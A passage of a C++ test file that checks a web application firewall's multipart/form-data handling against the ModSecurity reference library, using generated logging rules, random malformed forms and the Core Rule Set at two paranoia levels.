    "MULTIPART_PART_HEADERS",
    "MULTIPART_NAME",
    "MULTIPART_FILENAME",
    "REQBODY_ERROR_MSG",
    "FILES_TMPNAMES",
    "REQUEST_BODY_LENGTH",
    "REQUEST_BODY", // last: left out where a file's random bytes may hold the log's "]
};

// Writes the rule set that makes the processor's state visible in the log: one rule per flag from
// id 100, then a pair of rules per collection from 200 and 300. The rules pass and never block, so
// a single request reports everything at once.
std::string mp_rules(bool raw_body = true)
{
    // The limits are low so that small forms go past them: a field of 2500 bytes exceeds the 2000,
    // and a second file exceeds the limit of 1.
    std::string s("SecRuleEngine On\nSecRequestBodyAccess On\nSecRequestBodyNoFilesLimit 2000\n"
                  "SecUploadFileLimit 1\n");
    // Ids run from 100 to 115 in the order of mp_flags. When MULTIPART_DATA_BEFORE is 1, rule 103
    // logs "MULTIPART_DATA_BEFORE=1"; a flag at 0 logs nothing, so a flag raised by one engine
    // alone appears as a rule that the other did not log.
    int id = 100;
    for (const char* f : mp_flags) {
        s.append("SecRule ");
        s.append(f);
        s.append(" \"!@eq 0\" \"id:");
        s.append(std::to_string(id++));
        s.append(",phase:2,pass,log,t:none,msg:'");
        s.append(f);
        s.append("=%{MATCHED_VAR}'\"\n");
    }
    id = 200;
    // The first rule of the pair logs nothing and appends each value to a TX variable; the second
    // logs the sum. For the fields a=hello and b=world, tx.c200 grows to
    // "|ARGS_POST:a:hello|ARGS_POST:b:world" and rule 300 logs it after the collection's name. One
    // message thus holds a whole collection, however many values it has.
    for (const char* c : mp_collections) {
        // Stopping here instead of skipping the entry is right only because it is the last one.
        if (!raw_body && std::strcmp(c, "REQUEST_BODY") == 0)
            break;
        std::string var("tx.c");
        var.append(std::to_string(id));
        s.append("SecRule ");
        s.append(c);
        // "^" matches any value, the empty one too, so a field or file without content is still
        // recorded.
        s.append(" \"@rx ^\" \"id:");
        s.append(std::to_string(id));
        s.append(",phase:2,pass,nolog,t:none,setvar:'");
        s.append(var);
        s.append("=%{");
        s.append(var);
        // these two are keyed by their value; an empty key is named apart from the rest
        bool by_value = std::strncmp(c, "MULTIPART_", 10) == 0 && std::strstr(c, "NAME") != nullptr;
        // The names are left out for MULTIPART_NAME and MULTIPART_FILENAME alone.
        // MULTIPART_PART_HEADERS has the same beginning but no "NAME" in it, and FILES_NAMES has
        // the NAME but not the beginning, so both keep theirs.
        s.append(by_value ? "}|%{MATCHED_VAR}'\"\n" : "}|%{MATCHED_VAR_NAME}:%{MATCHED_VAR}'\"\n");
        s.append("SecRule TX:c");
        s.append(std::to_string(id));
        // "." asks for at least one character. An empty collection never set its variable, so it
        // logs nothing, and a collection filled by one engine only shows up as a rule logged on
        // one side.
        s.append(" \"@rx .\" \"id:");
        // 100 above the collecting rule. mp_sorted relies on this: ids from 300 on are lists to be
        // sorted, lower ones are flags.
        s.append(std::to_string(id + 100));
        s.append(",phase:2,pass,log,t:none,msg:'");
        s.append(c);
        s.append("%{");
        s.append(var);
        s.append("}'\"\n");
        id++;
    }
    return s;
}

// The counterpart of engines for a rule set given as text. It needs the reference library but
// neither the CRS nor the connector's files, so the variables are tested where the CRS tests are
// skipped.
struct small_engines {
    peer::modsec_tx ref;
    seclang_ruleset rs;
    rules_program program{};
    rules_tx tx{};
    bool ready = false;
    std::string why;
    explicit small_engines(const std::string& text)
    {
        // Both engines get the very same text, so here no second sequence of loads has to be kept
        // in step.
        if (!ref.load(text, &why))
            return;
        seclang_init(&rs);
        seclang_load_text(&rs, text, "/tests/multipart.conf");
        if (seclang_finish(&rs) != 0) {
            why = "the rule set does not load:";
            // The rule set is generated, so a load error points at mp_rules; its line numbers go
            // into the reason that the skipped test prints.
            for (const seclang_diag& d : rs.diags) {
                why.append(" ");
                why.append(std::to_string(d.line));
                why.append(": ");
                why.append(d.text);
            }
            return;
        }
        std::vector<seclang_diag> diags;
        if (rules_compile(&program, &rs, &diags, &why) != 0)
            return;
        // 4 << 20 is 4194304, a quarter of what the CRS runs use.
        ready = rules_tx_init(&tx, &program, 4 << 20) == 0;
    }
    // The same order as in engines: first the transaction, then the program it was set up on. It
    // also runs when the constructor stopped early, on the zeroed members.
    ~small_engines()
    {
        rules_tx_release(&tx);
        rules_release(&program);
    }
    small_engines(const small_engines&) = delete;
    small_engines& operator=(const small_engines&) = delete;
};

// A collection's values in sorted order: the reference keeps them in a hash map, whose order
// is its own. And the evaluator names an empty key's match without the colon the reference
// writes ("MULTIPART_PART_HEADERS:" for a part without a name), an evaluator matter.
std::string mp_sorted(int64_t id, std::string msg)
{
    // Ids below 300 are the flags' rules, whose message holds one value and has nothing to sort.
    if (id < 300)
        return msg;
    // Takes one colon out of a pair and searches on behind it, so "a::b" becomes "a:b" and "a:::b"
    // becomes "a::b". Both engines' messages pass through here, so a value with "::" of its own is
    // changed alike on both sides.
    for (size_t at = msg.find("::"); at != std::string::npos; at = msg.find("::", at + 1))
        msg.erase(at, 1);
    std::vector<std::string> items;
    size_t start = 0;
    // Splits at the bars; a value that contains one is split as well, again alike on both sides.
    // "FILES|b:2|a:1" gives the items "FILES", "b:2" and "a:1".
    for (size_t bar = msg.find('|'); bar != std::string::npos; bar = msg.find('|', start)) {
        items.push_back(msg.substr(start, bar - start));
        start = bar + 1;
    }
    // The rest after the last bar. It is pushed even when empty or when there was no bar, so items
    // has at least one element and begin() + 1 below is valid.
    items.push_back(msg.substr(start));
    // The first item is the collection's name and stays in front. The example above comes out as
    // "FILES|a:1|b:2|", with a bar after the last item too.
    std::sort(items.begin() + 1, items.end());
    std::string out;
    for (const std::string& i : items) {
        out.append(i);
        out.push_back('|');
    }
    return out;
}

// Keyed by rule id, so that the two engines' logs can be compared as maps regardless of order. If
// a rule logs more than once, the last message stays.
std::map<int64_t, std::string> mp_logged_ref(const peer::tx_outcome& o)
{
    std::map<int64_t, std::string> m;
    for (const peer::tx_logged& l : o.logged)
        m[l.id] = mp_sorted(l.id, l.msg);
    return m;
}

// The reference's log line writes a byte outside printable ASCII as \xNN.
std::string mp_escape(const char* s, int32_t n)
{
    std::string out;
    for (int32_t i = 0; i < n; i++) {
        // Unsigned, so that bytes from 0x80 up fail the range test and print as two digits. "caf"
        // and the bytes C3 A9 become the text caf\xc3\xa9, and a tab becomes \x09. A backslash is
        // printable and passes as it is.
        auto c = static_cast<unsigned char>(s[i]);
        if (c >= 0x20 && c < 0x7f) {
            out.push_back(static_cast<char>(c));
        } else {
            char hex[8];
            std::snprintf(hex, sizeof hex, "\\x%02x", c);
            out.append(hex);
        }
    }
    return out;
}

std::map<int64_t, std::string> mp_logged_ours(const rules_result& r)
{
    // Our messages are raw bytes with a length, so they are escaped into the reference's form
    // first and sorted after that. The order depends on the text compared, so sorting the raw
    // bytes could arrange the values differently from the reference.
    std::map<int64_t, std::string> m;
    for (int32_t i = 0; i < r.match_count; i++)
        if (r.matches[i].log != 0)
            m[r.matches[i].id] =
                mp_sorted(r.matches[i].id, mp_escape(r.matches[i].msg, r.matches[i].msg_length));
    return m;
}

// Every flag, every collection's values and REQBODY_ERROR_MSG, case by case.
TEST(RulesPeerMultipart, VariablesAndFlags)
{
    // The rule set includes REQUEST_BODY here; the hand-written forms are fixed, so their bytes
    // cannot surprise the log format.
    small_engines e(mp_rules());
    if (!e.ready)
        GTEST_SKIP() << e.why;
    int same = 0;
    for (const mp_case& c : mp_cases()) {
        SCOPED_TRACE(c.name);
        peer::tx_request pr = mp_request(c, false);
        std::map<int64_t, std::string> ref = mp_logged_ref(e.ref.run(pr));
        rules_view view(pr);
        rules_evaluate(&e.tx, view.get());
        std::map<int64_t, std::string> ours = mp_logged_ours(e.tx.result);
        EXPECT_EQ(0, e.tx.result.body_not_done);
        EXPECT_EQ(0, e.tx.result.arena_exhausted);
        // Equal maps mean the same rules with the same messages. This only feeds the summary; the
        // expectations below report a difference rule by rule.
        same += ref == ours;
        // Covers the rules that the reference logged, whether ours did not log or logged another
        // message. Rules that only we logged are out of its reach and are caught by the second
        // loop.
        for (const auto& [id, msg] : ref) {
            auto it = ours.find(id);
            EXPECT_TRUE(it != ours.end() && it->second == msg)
                << "rule " << id << "\n  reference: " << msg
                << "\n  ours:      " << (it == ours.end() ? "(did not log)" : it->second);
        }
        for (const auto& [id, msg] : ours)
            EXPECT_TRUE(ref.count(id) != 0) << "rule " << id << " logged by us only: " << msg;
    }
    std::printf("multipart variables: %d/%zu cases agree on every flag and value\n", same,
                mp_cases().size());
}

// The CRS as Debian's connector sets it up, at paranoia levels 1 and 2: verdict and rule ids
// of each form of a set.
void mp_crs(int paranoia, const std::vector<mp_case>& forms, const char* set)
{
    if (access(crs_setup, R_OK) != 0 || access(nginx_conf, R_OK) != 0)
        GTEST_SKIP() << "modsecurity-crs or libnginx-mod-http-modsecurity is not installed";
    engines e(paranoia);
    if (!e.ready)
        GTEST_SKIP() << e.why;
    int total = 0, same = 0, detect = 0, blocked = 0;
    for (const mp_case& c : forms) {
        peer::tx_request pr = mp_request(c, true);
        peer::tx_outcome ro = e.ref.run(pr);
        verdict ref{ro.disrupted, ro.status, {}};
        for (const peer::tx_logged& l : ro.logged)
            ref.logged.insert(l.id);
        rules_view view(pr);
        rules_evaluate(&e.tx, view.get());
        const rules_result& res = e.tx.result;
        EXPECT_EQ(0, res.arena_exhausted) << c.name;
        // Unlike in run_all, a body left unprocessed counts as a failure, because each of these
        // forms has to be handled by the multipart processor.
        EXPECT_EQ(0, res.body_not_done) << c.name;
        verdict ours{res.disrupted != 0, res.status, {}};
        for (int32_t i = 0; i < res.match_count; i++)
            if (res.matches[i].log != 0)
                ours.logged.insert(res.matches[i].id);
        // Where our detector and the reference's disagree, the verdict may follow the
        // detector; the rules beside it must still agree.
        bool detect_case = detector_differs(e.detect_ids, ref.logged, ours.logged);
        total++;
        blocked += ref.disrupted;
        // Full agreement: blocked or not, the status and the exact set of logged rules. There is
        // no lenient mode as in run_all.
        bool agree = ref.disrupted == ours.disrupted && ref.status == ours.status &&
                     ref.logged == ours.logged;
        if (detect_case) {
            detect++;
            std::printf("PL%d multipart %s: differs, cause: the detector\n  reference: %s\n  "
                        "ours:      %s\n",
                        paranoia, c.name, show(ref).c_str(), show(ours).c_str());
            // Compares what is left without the detector's rules and 949110. The verdict itself is
            // not asserted, as it may rest on the detector's share of the score.
            EXPECT_TRUE(beside_detector(e.detect_ids, ref.logged) ==
                        beside_detector(e.detect_ids, ours.logged))
                << "PL" << paranoia << " multipart " << c.name
                << ": rules beside the detector's differ\n  reference: " << show(ref)
                << "\n  ours:      " << show(ours);
            continue;
        }
        same += agree;
        EXPECT_TRUE(agree) << "PL" << paranoia << " multipart " << c.name
                           << "\n  reference: " << show(ref) << "\n  ours:      " << show(ours);
    }
    // The detector cases never reach same, so they are taken off the total as well: 66 forms with
    // 4 such cases are reported out of 62. The count of blocked requests shows that the set holds
    // both kinds.
    std::printf("PL%d multipart %s: %d/%d cases agree on verdict and rule ids (%d where the "
                "detector differs; the reference blocked %d of %d)\n",
                paranoia, set, same, total - detect, detect, blocked, total);
}

TEST(RulesPeerMultipart, CoreRuleSetParanoia1)
{
    mp_crs(1, mp_cases(), "forms");
}

// The forms are the same as at level 1; the higher level only adds rules that look at their names,
// values and headers.
TEST(RulesPeerMultipart, CoreRuleSetParanoia2)
{
    mp_crs(2, mp_cases(), "forms");
}

// Seeded mixes of well-formed and broken pieces: parameters of the Content-Type, line ends,
// quoting, folding, parts without a disposition, boundaries inside data, preambles,
// epilogues and missing ends, with the payloads in names, values and file names. Half the
// forms are kept clean, so that only their payloads may upset the CRS. Both the variables'
// rule set and the CRS must agree case by case.
std::vector<mp_case>& mp_random_cases()
{
    // Filled on the first call and shared by both tests on random forms, so both judge the same
    // bodies. The names live in a second static vector because mp_case only borrows them.
    static std::vector<mp_case> all;
    static std::vector<std::string> names;
    if (!all.empty())
        return all;
    // A fixed seed, as in the other mixes. The conditions below skip draws through
    // short-circuiting, so even a changed probability alters all the forms after it.
    std::mt19937 rng(20231107);
    auto pick = [&](size_t n) { return static_cast<size_t>(rng() % n); };
    // Repeated entries serve as weights: three in ten are the plain form. Clean forms take index
    // 0, so the first entry has to remain the well-formed one.
    const char* params[] = {"; boundary=xYzZY",      "; boundary=xYzZY",
                            "; boundary=xYzZY",      "; boundary=\"xYzZY\"",
                            " boundary=xYzZY",       "; boundary= xYzZY",
                            "; boundary=xYzZY; a=b", ";boundary=xYzZY",
                            "; boundary =xYzZY",     "; charset=utf-8; boundary=xYzZY"};
    // Weights again: a bare LF comes up once in eight draws.
    const char* eols[] = {"\r\n", "\r\n", "\r\n", "\r\n", "\r\n", "\r\n", "\r\n", "\n"};
    // the last three break a form's shape; clean forms leave them out
    const char* plain[] = {"hello",       "42",   "two words", "line\r\nbreak", "x --xYzZY y",
                           "caf\xc3\xa9", "a\tb", "",          "--xYzZX",       "--xYzZY"};
    // Removes what would end a quoted name or its header line, so the text stays within the
    // parameter: a payload's double quotes vanish and "line\r\nbreak" becomes "linebreak".
    auto strip = [](std::string t) {
        for (char bad : {'"', '\n', '\r'})
            t.erase(std::remove(t.begin(), t.end(), bad), t.end());
        return t;
    };
    for (int i = 0; i < 600; i++) {
        std::string body;
        // A clean form takes CRLF line ends, a disposition in double quotes and a proper final
        // boundary, and skips each of the breaking draws marked !clean.
        bool clean = pick(2) == 0;
        if (!clean && pick(8) == 0)
            body.append(pick(2) ? "preamble\r\n" : "\r\n");
        int parts = 1 + static_cast<int>(pick(4));
        for (int k = 0; k < parts; k++) {
            // Drawn once per part and used for its boundary and header lines. The end of the data
            // and at times the blank line draw their own, which is how a single part comes to mix
            // CRLF and LF.
            const char* eol = clean ? "\r\n" : eols[pick(std::size(eols))];
            body.append("--");
            body.append(mp_boundary);
            if (!clean && pick(25) == 0)
                body.append(" ");
            body.append(eol);
            // One part in three carries a payload. The others pick from plain, where a clean form
            // sees 10 - 3 = 7 entries and so never an empty text or a line that starts like the
            // boundary.
            std::string text = pick(3) == 0 ? payloads[pick(std::size(payloads))].text
                                            : plain[pick(std::size(plain) - (clean ? 3 : 0))];
            std::string name("f");
            name.append(std::to_string(k));
            // One name in three is the text itself, so a payload can stand in the name and the
            // value of the same part. The other names are f0, f1 and so on, distinct within the
            // form.
            if (pick(3) == 0)
                name = strip(text);
            // Clean forms draw 1 to 11 and so never get 0, the part without a disposition. From 5
            // on it is a plain field.
            size_t kind = clean ? 1 + pick(11) : pick(12); // 0: no disposition; 1-4: a file
            // In a form that is not clean: single quotes one time in ten, no quotes in nine of a
            // hundred, double quotes in the rest.
            const char* q = clean ? "\"" : pick(10) == 0 ? "'" : pick(10) == 0 ? "" : "\"";
            if (kind != 0) {
                body.append(pick(10) == 0 ? "content-disposition: form-data;"
                                          : "Content-Disposition: form-data;");
                // Header folding: the name moves to a line of its own that starts with a space or,
                // one time in three, a tab.
                if (!clean && pick(12) == 0) {
                    body.append(eol);
                    body.append(pick(3) ? " " : "\t");
                } else {
                    body.append(" ");
                }
                body.append("name=");
                body.append(q);
                body.append(name);
                body.append(q);
                if (kind <= 4) {
                    body.append("; filename=\"");
                    // The file name is always in double quotes, whatever q is, and stripped so
                    // that a payload cannot close them.
                    body.append(strip(pick(2) ? text : "report.txt"));
                    body.append("\"");
                }
                if (!clean && pick(20) == 0)
                    body.append("; junk");
                body.append(eol);
            }
            if (pick(4) == 0) {
                body.append(pick(2) ? "Content-Type: text/plain; charset=utf-8"
                                    : "Content-Type: image/png");
                body.append(eol);
            }
            if (pick(15) == 0) {
                body.append("Content-Transfer-Encoding: base64");
                body.append(eol);
            }
            // The blank line that ends the headers. It is written for a part without headers as
            // well, so the data starts in the right place even when kind is 0.
            body.append(!clean && pick(15) == 0 ? "\n" : eol);
            if (kind != 0 && kind <= 4) {
                // A file gets 0 to 59 random bytes in place of the text, in clean forms as well; a
                // payload can still stand in its name or file name.
                for (int b = static_cast<int>(pick(60)); b > 0; b--)
                    body.push_back(static_cast<char>(rng() & 0xff));
            } else {
                body.append(text);
            }
            body.append(clean ? "\r\n" : eols[pick(std::size(eols))]);
        }
        // 9 is the default branch, so clean forms close properly. The rest do so in seven of ten
        // draws and otherwise lack the end, its line break or get an epilogue.
        switch (clean ? 9 : pick(10)) {
        case 0:
            break; // no final boundary
        case 1:
            body.append("--xYzZY--");
            break;
        case 2:
            body.append("--xYzZY--\r\nepilogue");
            break;
        default:
            body.append("--xYzZY--\r\n");
            break;
        }
        // The name pointer stays null for now, since names still grows in this loop.
        names.emplace_back("mix ");
        names.back().append(std::to_string(i));
        all.push_back({nullptr, mp_ct(params[clean ? 0 : pick(std::size(params))]), body});
    }
    // Only now has names its final size. "mix 12" is short enough to be stored inside the string
    // object, so a pointer taken during the loop would dangle after the vector's next growth.
    for (size_t i = 0; i < all.size(); i++)
        all[i].name = names[i].c_str();
    return all;
}

TEST(RulesPeerMultipart, RandomMixesVariablesAndFlags)
{
    // Without REQUEST_BODY, since the files hold random bytes. Their share in the other variables,
    // such as sizes and part headers, is still compared.
    small_engines e(mp_rules(false));
    if (!e.ready)
        GTEST_SKIP() << e.why;
    int same = 0;
    for (const mp_case& c : mp_random_cases()) {
        peer::tx_request pr = mp_request(c, false);
        std::map<int64_t, std::string> ref = mp_logged_ref(e.ref.run(pr));
        rules_view view(pr);
        rules_evaluate(&e.tx, view.get());
        std::map<int64_t, std::string> ours = mp_logged_ours(e.tx.result);
        // An exhausted arena counts as disagreement too; the report below may then show the same
        // messages on both sides.
        bool agree = ref == ours && e.tx.result.arena_exhausted == 0;
        same += agree;
        if (agree)
            continue;
        // Once a form disagrees, the report lists each rule that the reference logged, the equal
        // ones included, so that a difference can be read in the context of the other flags.
        std::string diff;
        for (const auto& [id, msg] : ref) {
            diff.append("\n  rule ");
            diff.append(std::to_string(id));
            diff.append(" reference: ");
            diff.append(msg);
            diff.append("\n           ours:      ");
            // Checked with count() first, so that operator[] does not insert an empty entry, which
            // the loop below would go over.
            diff.append(ours.count(id) != 0 ? ours[id] : std::string("(did not log)"));
        }
        for (const auto& [id, msg] : ours)
            if (ref.count(id) == 0) {
                diff.append("\n  rule ");
                diff.append(std::to_string(id));
                diff.append(" ours only: ");
                diff.append(msg);
            }
        // Does not end the test, so one run shows each form that differs. The body is escaped to
        // keep line ends and binary bytes readable, which makes the case easy to rebuild.
        ADD_FAILURE() << c.name << " " << c.content_type << " body "
                      << mp_escape(c.body.data(), static_cast<int32_t>(c.body.size())) << diff;
    }
    std::printf("multipart random mixes: %d/%zu agree on every flag and value\n", same,
                mp_random_cases().size());
}

TEST(RulesPeerMultipart, RandomMixesCoreRuleSet)
{
    // Level 1 only, with the forms the variables test uses, so a rule id that differs here can be
    // traced to a variable that differs there.
    mp_crs(1, mp_random_cases(), "random mixes");
}

} // namespace
